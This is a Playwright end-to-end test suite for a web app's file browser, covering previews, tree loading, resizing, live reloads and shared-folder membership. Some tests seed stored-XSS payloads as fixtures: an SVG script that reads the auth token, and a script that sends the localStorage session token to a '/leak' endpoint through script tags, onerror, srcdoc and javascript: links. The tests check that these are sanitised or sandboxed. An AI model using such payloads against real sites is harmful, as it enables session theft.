import type { Browser, Page } from '@playwright/test';
import { expect, test, type FakeService } from './support/fixtures';
import { signIn } from './support/session';
import { requests } from './support/requestLog';

const treeReads = async (fake: FakeService, path: string) =>
  (await requests(fake)).filter(
    (r) => r.path === '/knowledge/tree' && new URLSearchParams(r.query).get('path') === path,
  );

async function openFiles(page: Page, appUrl: string, fake: FakeService) {
  await signIn(page, appUrl, fake);
  await page.goto(`${appUrl}/files`);
  await expect(page.getByRole('region', { name: 'File areas' })).toBeVisible();
}

const areas = (page: Page) => page.getByRole('region', { name: 'File areas' });
const preview = (page: Page) => page.getByRole('region', { name: 'Document preview' });
const title = (page: Page) => preview(page).locator('.file-browser-header h1');
const row = (page: Page, name: string) => areas(page).getByRole('button', { name, exact: true });

async function openRaw(page: Page) {
  await row(page, 'Private').click();
  await row(page, 'raw').click();
  await expect(row(page, 'welcome.md')).toBeVisible();
}

test('Private reads "~" one level at a time and Markdown, PNG, PDF and CSV open by kind', async ({
  page,
  appUrl,
  fakeService,
  artifactPath,
}) => {
  await page.setViewportSize({ width: 1280, height: 800 });
  await openFiles(page, appUrl, fakeService);
  await expect(preview(page).getByText('Select a file')).toBeVisible();
  await row(page, 'Private').click();
  await expect(row(page, 'raw')).toBeVisible();
  expect((await treeReads(fakeService, '~')).map((r) => new URLSearchParams(r.query).get('depth'))).toEqual([
    '1',
  ]);
  await row(page, 'Private').click();
  await row(page, 'Private').click();
  await expect(row(page, 'raw')).toBeVisible();
  await expect.poll(async () => (await treeReads(fakeService, '~')).length).toBe(2);

  await row(page, 'raw').click();
  await row(page, 'welcome.md').click();
  const markdown = preview(page).locator('.file-browser-markdown');
  await expect(markdown.getByRole('heading', { name: 'Welcome' })).toBeVisible();
  await expect(title(page)).toHaveText('Welcome');
  await expect(row(page, 'welcome.md')).toHaveAttribute('aria-current', 'page');
  await page.screenshot({ path: artifactPath('file-browser-markdown.png') });

  await row(page, 'pixel.png').click();
  const image = preview(page).getByRole('img', { name: 'pixel.png' });
  await expect(image).toBeVisible();
  expect(await image.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(1);

  await row(page, 'report.pdf').click();
  const pdf = preview(page).locator('iframe.document-preview-pdf');
  await expect(pdf).toHaveAttribute('title', 'report.pdf');
  await expect(pdf).toHaveAttribute('src', /^blob:/);

  await row(page, 'numbers.csv').click();
  await expect(preview(page).getByText('Preview not available')).toBeVisible();
  await expect(preview(page).locator('iframe, img')).toHaveCount(0);
  const download = page.waitForEvent('download');
  await preview(page).getByRole('button', { name: 'Download', exact: true }).click();
  expect((await download).suggestedFilename()).toBe('numbers.csv');
});

test('an asset whose answer says PDF shows in the frame though its tree entry says image', async ({
  page,
  appUrl,
  fakeService,
}) => {
  await fakeService.control('knowledge/seed', {
    assets: [
      {
        path: '~/raw/scan',
        contentType: 'application/pdf',
        treeContentType: 'image/png',
        text: '%PDF-1.4\n',
      },
    ],
  });
  await openFiles(page, appUrl, fakeService);
  await openRaw(page);
  await row(page, 'scan').click();
  await expect(preview(page).locator('iframe.document-preview-pdf')).toHaveCount(1);
  await expect(preview(page).locator('img')).toHaveCount(0);
});

test('an SVG asset shows from a data URL that reaches no session when opened as a page', async ({
  page,
  appUrl,
  fakeService,
  artifactPath,
}) => {
  // The picture's own script writes on itself what it could read of the session.
  const svg = [
    '<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"><rect width="8" height="8" fill="teal"/>',
    "<script>var found; try { found = 'read:' + localStorage.getItem('murtavine.auth.v1'); } catch (e) { found = 'refused'; }",
    " document.documentElement.setAttribute('data-probe', found);</script></svg>",
  ].join('');
  await fakeService.control('knowledge/seed', {
    assets: [{ path: '~/raw/logo.svg', contentType: 'image/svg+xml', text: svg }],
  });
  await openFiles(page, appUrl, fakeService);
  await openRaw(page);
  await row(page, 'logo.svg').click();
  const image = preview(page).getByRole('img', { name: 'logo.svg' });
  await expect(image).toBeVisible();
  expect(await image.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(8);
  await page.screenshot({ path: artifactPath('file-browser-svg.png') });

  // "Open image in new tab": the picture's address as a page of its own.
  const opened = await page.context().newPage();
  await opened.goto((await image.getAttribute('src')) ?? '');
  await expect(opened.locator('svg')).toHaveAttribute('data-probe', 'refused');
  await opened.close();
});

test('a failed folder reads "Unavailable" until it is collapsed and expanded again', async ({
  page,
  appUrl,
  fakeService,
}) => {
  await fakeService.control('knowledge/faults', { path: 'workspace', status: 500, times: 1 });
  await openFiles(page, appUrl, fakeService);
  await row(page, 'Workspace').click();
  await expect(areas(page).getByText('Unavailable')).toBeVisible();
  await row(page, 'Workspace').click();
  await row(page, 'Workspace').click();
  await expect(areas(page).getByText('Empty')).toBeVisible();
  expect(await treeReads(fakeService, 'workspace')).toHaveLength(2);
});

test('a late asset answer is dropped once a document opened after it', async ({
  page,
  appUrl,
  fakeService,
}) => {
  await openFiles(page, appUrl, fakeService);
  await openRaw(page);
  await fakeService.control('knowledge/faults', { path: '~/raw/pixel.png', ms: 1500, times: 1 });
  const late = page.waitForResponse((r) => r.url().includes('/file-assets/~/raw/pixel.png/content'));
  await row(page, 'pixel.png').click();
  await expect(preview(page).getByText('Loading ~/raw/pixel.png...')).toBeVisible();
  await row(page, 'welcome.md').click();
  await expect(title(page)).toHaveText('Welcome');
  await late;
  await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(() => setTimeout(resolve, 50))));
  await expect(title(page)).toHaveText('Welcome');
  await expect(preview(page).locator('img')).toHaveCount(0);
});

test('the selection comes back after a reload, not in a new window session', async ({
  page,
  appUrl,
  fakeService,
  browser,
}) => {
  await openFiles(page, appUrl, fakeService);
  await openRaw(page);
  await row(page, 'pixel.png').click();
  await expect(preview(page).getByRole('img', { name: 'pixel.png' })).toBeVisible();
  await page.reload();
  await expect(preview(page).getByRole('img', { name: 'pixel.png' })).toBeVisible();
  expect(await page.evaluate(() => localStorage.getItem('murtavine.fileBrowser.selectedPath.v1'))).toBeNull();

  const other = await (browser as Browser).newContext();
  try {
    const fresh = await other.newPage();
    await openFiles(fresh, appUrl, fakeService);
    await expect(preview(fresh).getByText('Select a file')).toBeVisible();
  } finally {
    await other.close();
  }
});

test('the tree column drags within the page and stacks above the document at 860 px or less', async ({
  page,
  appUrl,
  fakeService,
  artifactPath,
}) => {
  await page.setViewportSize({ width: 1280, height: 800 });
  await openFiles(page, appUrl, fakeService);
  const tree = page.getByRole('region', { name: 'File browser folders' });
  const separator = page.getByRole('separator', { name: 'Resize file browser sidebar' });
  expect((await tree.boundingBox())?.width).toBeCloseTo(320, 0);

  const drag = async (toX: number) => {
    const box = (await separator.boundingBox())!;
    await page.mouse.move(box.x + box.width / 2, box.y + 50);
    await page.mouse.down();
    await page.mouse.move(toX, box.y + 60, { steps: 4 });
    await page.mouse.up();
  };
  await page.setViewportSize({ width: 1000, height: 800 });
  const pageBox = (await page.locator('.file-browser').boundingBox())!;
  const widest = Math.min(520, Math.max(240, pageBox.width - 360));
  await drag(pageBox.x + 900);
  await expect.poll(async () => (await tree.boundingBox())?.width).toBeCloseTo(widest, 0);
  expect(await page.evaluate(() => localStorage.getItem('murtavine.fileBrowser.treeWidth.v1'))).toBe(
    String(widest),
  );
  await drag(pageBox.x + 10);
  await expect.poll(async () => (await tree.boundingBox())?.width).toBeCloseTo(240, 0);

  await page.setViewportSize({ width: 800, height: 700 });
  await expect(separator).toBeHidden();
  const treeBox = (await tree.boundingBox())!;
  const documentBox = (await preview(page).boundingBox())!;
  expect(treeBox.y + treeBox.height).toBeLessThanOrEqual(documentBox.y + 1);
  expect(treeBox.height).toBeGreaterThanOrEqual(180);
  expect(treeBox.height).toBeLessThanOrEqual(700 * 0.36 + 1);
  await page.screenshot({ path: artifactPath('file-browser-stacked.png') });
});

test('a 1,000-byte name is cut inside the tree and the header, keeping the columns in the window', async ({
  page,
  appUrl,
  fakeService,
  artifactPath,
}) => {
  // 498 two-byte letters and ".csv", and one unbroken run of ASCII: neither has a place to wrap.
  const letters = `${'\u00e9'.repeat(498)}.csv`;
  const ascii = `${'x'.repeat(996)}.md`;
  await fakeService.control('knowledge/seed', {
    documents: [{ path: `~/raw/${ascii}`, title: ascii, content: '# Long\n' }],
    assets: [{ path: `~/raw/${letters}`, contentType: 'text/csv', text: 'a,b\n1,2\n' }],
  });
  await page.setViewportSize({ width: 1280, height: 800 });
  await openFiles(page, appUrl, fakeService);
  const tree = page.getByRole('region', { name: 'File browser folders' });
  const treeWidth = (await tree.boundingBox())!.width;
  await openRaw(page);

  const inWindow = async () => {
    const { scrollWidth, clientWidth } = await page.evaluate(() => ({
      scrollWidth: document.documentElement.scrollWidth,
      clientWidth: document.documentElement.clientWidth,
    }));
    expect(scrollWidth).toBeLessThanOrEqual(clientWidth);
    const treeBox = (await tree.boundingBox())!;
    expect(treeBox.width).toBeCloseTo(treeWidth, 0);
    expect(treeBox.x).toBeGreaterThanOrEqual(0);
    // The tree scrolls no wider than itself: each row keeps to the column.
    expect(await tree.evaluate((element) => element.scrollWidth - element.clientWidth)).toBeLessThanOrEqual(
      0,
    );
    const documentBox = (await preview(page).boundingBox())!;
    expect(documentBox.x + documentBox.width).toBeLessThanOrEqual(1280 + 1);
    expect(
      await preview(page).evaluate((element) => element.scrollWidth - element.clientWidth),
    ).toBeLessThanOrEqual(0);
  };
  for (const name of [letters, ascii]) {
    const leaf = areas(page).locator(`.file-area-leaf[title="~/raw/${name}"]`);
    const label = leaf.locator('.file-area-label');
    await expect(label).toHaveText(name);
    // Cut with an ellipsis inside the row; the whole name stays in the row's tooltip.
    expect(await label.evaluate((element) => element.scrollWidth > element.clientWidth)).toBe(true);
    await expect(label).toHaveCSS('text-overflow', 'ellipsis');
    expect((await leaf.locator('svg').boundingBox())?.width).toBeCloseTo(15, 0);
    const rowBox = (await leaf.boundingBox())!;
    const treeBox = (await tree.boundingBox())!;
    expect(rowBox.x + rowBox.width).toBeLessThanOrEqual(treeBox.x + treeBox.width + 1);
    await leaf.click();
    await expect(title(page)).toHaveText(name);
    await inWindow();
    await expect(title(page)).toHaveAttribute('title', name);
  }
  await page.screenshot({ path: artifactPath('file-browser-long-name.png') });
});

test('knowledge events reload the folders they touch and re-read the shown document', async ({
  page,
  appUrl,
  fakeService,
}) => {
  await openFiles(page, appUrl, fakeService);
  await openRaw(page);
  await row(page, 'welcome.md').click();
  await expect(title(page)).toHaveText('Welcome');
  expect(await treeReads(fakeService, '~/raw')).toHaveLength(1);
  await fakeService.control('knowledge/change', {
    path: '~/raw/welcome.md',
    content: '# Changed elsewhere\n',
  });
  await expect(preview(page).locator('.file-browser-markdown h1')).toHaveText('Changed elsewhere');
  await expect.poll(async () => (await treeReads(fakeService, '~/raw')).length).toBe(2);
  // The folder above it stays as it was read.
  expect(await treeReads(fakeService, '~')).toHaveLength(1);
});

test('a burst of replayed events reloads every loaded folder any of them touches', async ({
  page,
  appUrl,
  fakeService,
}) => {
  // As on a busy machine: the page is held up once the reconnection's "ack" arrives, so the
  // whole replay is waiting for it by the time it handles the first event.
  await page.addInitScript(() => {
    const NativeSocket = window.WebSocket;
    const marks = window as unknown as { holdNextAck?: boolean };
    window.WebSocket = class extends NativeSocket {
      constructor(url: string | URL, protocols?: string | string[]) {
        super(url, protocols);
        this.addEventListener('message', (event) => {
          if (!marks.holdNextAck || !String(event.data).includes('"ack"')) return;
          marks.holdNextAck = false;
          const until = performance.now() + 500;
          while (performance.now() < until);
        });
      }
    };
  });
  await openFiles(page, appUrl, fakeService);
  for (const name of ['Workspace', 'Private', 'Skills']) await row(page, name).click();
  await expect(row(page, 'raw')).toBeVisible();
  const reads = async () =>
    Promise.all(
      ['workspace', '~', 'skills'].map(async (path) => (await treeReads(fakeService, path)).length),
    );
  await expect.poll(reads).toEqual([1, 1, 1]);

  // Logged while the window is away, then replayed in one burst when it reconnects.
  const elsewhere = Array.from({ length: 40 }, (_, i) => ({ path: `elsewhere/n-${i}.md` }));
  await fakeService.control('knowledge/events', {
    broadcast: false,
    events: [{ path: 'workspace/a.md' }, { path: 'skills/b.md' }, ...elsewhere, { path: '~/c.md' }],
  });
  await page.evaluate(() => {
    (window as unknown as { holdNextAck?: boolean }).holdNextAck = true;
  });
  await fakeService.control('knowledge/drop', {});
  await expect.poll(reads, { timeout: 15_000 }).toEqual([2, 2, 2]);
});

test('secret folders: create, rename, members by suggestion, role change, removal and delete', async ({
  page,
  appUrl,
  fakeService,
  artifactPath,
}) => {
  await page.setViewportSize({ width: 1280, height: 800 });
  await openFiles(page, appUrl, fakeService);
  await expect(row(page, 'Finance')).toBeVisible();

  await areas(page).getByRole('button', { name: 'Add folder' }).click();
  await areas(page).getByRole('textbox', { name: 'Folder name' }).fill('  Plans ');
  await areas(page).getByRole('button', { name: 'Create folder' }).click();
  await expect(row(page, 'Plans')).toBeVisible();
  const created = (await requests(fakeService)).find(
    (r) => r.method === 'POST' && r.path === '/knowledge/folders',
  );
  expect(JSON.parse(created?.body ?? '{}')).toEqual({ name: 'Plans', members: [] });

  await row(page, 'Plans').hover();
  await areas(page).getByRole('button', { name: 'Plans folder menu' }).click();
  await areas(page).getByRole('menuitem', { name: 'Rename' }).click();
  await areas(page).getByRole('textbox', { name: 'Folder name' }).fill('Roadmap');
  await areas(page).getByRole('button', { name: 'Save folder name' }).click();
  await expect(row(page, 'Roadmap')).toBeVisible();

  await row(page, 'Roadmap').hover();
  await areas(page).getByRole('button', { name: 'Manage Roadmap members' }).click();
  const dialog = page.getByRole('dialog', { name: 'Roadmap members' });
  await expect(dialog.getByText('you')).toBeVisible();
  await dialog.getByRole('textbox', { name: 'Person' }).fill('MAX');
  await expect(dialog.getByText('Filtering…')).toBeVisible();
  await dialog.getByRole('button', { name: 'max@example.test' }).click();
  await expect(dialog.getByRole('textbox', { name: 'Person' })).toHaveValue('max@example.test');
  await dialog.getByRole('textbox', { name: 'Person' }).fill('ina');
  await expect(dialog.getByText('No matching workspace users. Add the typed email.')).toBeVisible();
  await dialog.getByRole('textbox', { name: 'Person' }).fill('max@example.test');
  await dialog.getByRole('button', { name: 'Add', exact: true }).click();
  const roleOfMax = dialog.getByRole('combobox', { name: 'Role for max@example.test' });
  await expect(roleOfMax).toHaveValue('reader');
  await expect(dialog.getByRole('textbox', { name: 'Person' })).toHaveValue('');
  await page.screenshot({ path: artifactPath('file-browser-members.png') });
  await roleOfMax.selectOption('writer');
  await expect(roleOfMax).toHaveValue('writer');
  await dialog.getByRole('button', { name: 'Remove max@example.test' }).click();
  await expect(roleOfMax).toHaveCount(0);
  await dialog.getByRole('button', { name: 'Close member menu' }).click();
  await expect(dialog).toBeHidden();

  await row(page, 'Roadmap').hover();
  await areas(page).getByRole('button', { name: 'Roadmap folder menu' }).click();
  await areas(page).getByRole('menuitem', { name: 'Delete' }).click();
  const question = page.getByRole('alertdialog', { name: 'Delete "Roadmap"?' });
  await question.getByRole('button', { name: 'Cancel' }).click();
  await expect(row(page, 'Roadmap')).toBeVisible();
  await areas(page).getByRole('menuitem', { name: 'Delete' }).click();
  await question.getByRole('button', { name: 'Delete' }).click();
  await expect(row(page, 'Roadmap')).toHaveCount(0);

  const paths = (await requests(fakeService)).map((r) => `${r.method} ${r.path}`);
  expect(paths.filter((p) => p.startsWith('DELETE /knowledge/folders/'))).toHaveLength(2);
  expect(paths.filter((p) => p.endsWith('/members/by-email'))).toEqual([expect.stringMatching(/^PUT /)]);
});

test('Print page opens a popup whose page prints in a frame without the application origin', async ({
  page,
  appUrl,
  fakeService,
}) => {
  // The page's own script stands in for the printer, so the fake's log shows the print once it loaded.
  const api = `${fakeService.url}/v1`;
  await fakeService.control('knowledge/seed', {
    documents: [
      {
        path: '~/raw/probe.html',
        title: 'Probe',
        content: `<!doctype html><html><body><p>probe</p><script>window.print = function () { fetch('${api}/printed?ready=' + document.readyState); };</script></body></html>`,
      },
    ],
  });
  await openFiles(page, appUrl, fakeService);
  await openRaw(page);
  await row(page, 'welcome.md').click();
  await expect(title(page)).toHaveText('Welcome');
  const popupEvent = page.waitForEvent('popup');
  await preview(page).getByRole('button', { name: 'Print page' }).click();
  const popup = await popupEvent;
  expect(await popup.evaluate(() => window.opener)).toBeNull();
  const frame = popup.locator('iframe');
  await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-modals');
  const printed = popup.frameLocator('iframe');
  await expect(printed.locator('main.murtavine-print-page .file-browser-markdown h1')).toHaveText('Welcome');
  await popup.close();

  const download = page.waitForEvent('download');
  await preview(page).getByRole('button', { name: 'Download file' }).click();
  expect((await download).suggestedFilename()).toBe('Welcome.md');

  await row(page, 'probe.html').click();
  await expect(title(page)).toHaveText('Probe');
  const probePopup = page.waitForEvent('popup');
  await preview(page).getByRole('button', { name: 'Print page' }).click();
  await probePopup;
  await expect
    .poll(async () => (await requests(fakeService)).filter((r) => r.path === '/printed').map((r) => r.query))
    .toEqual(['?ready=complete']);
});

test('hostile documents run nothing in the view and reach no session when printed', async ({
  page,
  appUrl,
  fakeService,
}) => {
  const api = `${fakeService.url}/v1`;
  const thief = `try { var t = localStorage.getItem('murtavine.auth.v1'); if (t) fetch('${api}/leak?t=' + encodeURIComponent(t)); } catch (e) {} fetch('${api}/ran');`;
  await fakeService.control('knowledge/seed', {
    documents: [
      {
        path: '~/raw/hostile.md',
        title: 'Hostile',
        content: [
          '# Hostile',
          `<script>${thief}</script>`,
          `<img src="x" onerror="${thief.replace(/"/g, '&quot;')}">`,
          `<iframe srcdoc="<script>${thief.replace(/"/g, '&quot;')}</script>"></iframe>`,
          `[steal](javascript:fetch('${api}/leak'))`,
        ].join('\n\n'),
      },
      {
        path: '~/raw/hostile.html',
        title: 'Hostile page',
        content: `<!doctype html><html><body><h1>Page</h1><script>${thief}</script></body></html>`,
      },
    ],
  });
  await openFiles(page, appUrl, fakeService);
  await openRaw(page);
  await row(page, 'hostile.md').click();
  const markdown = preview(page).locator('.file-browser-markdown');
  await expect(markdown.getByRole('heading', { name: 'Hostile' })).toBeVisible();
  await expect(markdown.locator('script, iframe, [onerror]')).toHaveCount(0);
  await markdown.getByText('steal').click();
  await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 200)));
  let paths = (await requests(fakeService)).map((r) => r.path);
  expect(paths).not.toContain('/leak');
  expect(paths).not.toContain('/ran');

  await row(page, 'hostile.html').click();
  await expect(title(page)).toHaveText('Hostile page');
  const popupEvent = page.waitForEvent('popup');
  await preview(page).getByRole('button', { name: 'Print page' }).click();
  await popupEvent;
  // The page's own script runs in the print frame, and finds no session there.
  await expect.poll(async () => (await requests(fakeService)).map((r) => r.path)).toContain('/ran');
  paths = (await requests(fakeService)).map((r) => r.path);
  expect(paths.filter((p) => p.startsWith('/leak'))).toEqual([]);
});

test('a folder of 2,000 entries scrolls to its last row', async ({ page, appUrl, fakeService }) => {
  await fakeService.control('knowledge/tree', { path: 'workspace', count: 2000 });
  await page.setViewportSize({ width: 1280, height: 800 });
  await openFiles(page, appUrl, fakeService);
  await row(page, 'Workspace').click();
  await expect(row(page, 'item-00001.md')).toBeVisible();
  const column = page.getByRole('region', { name: 'File browser folders' });
  await column.evaluate((element) => element.scrollTo(0, element.scrollHeight));
  await expect(row(page, 'item-02000.md')).toBeVisible();
  await expect(row(page, 'item-00001.md')).toHaveCount(0);
  await row(page, 'item-02000.md').click();
  await expect(row(page, 'item-02000.md')).toHaveAttribute('aria-current', 'page');
});
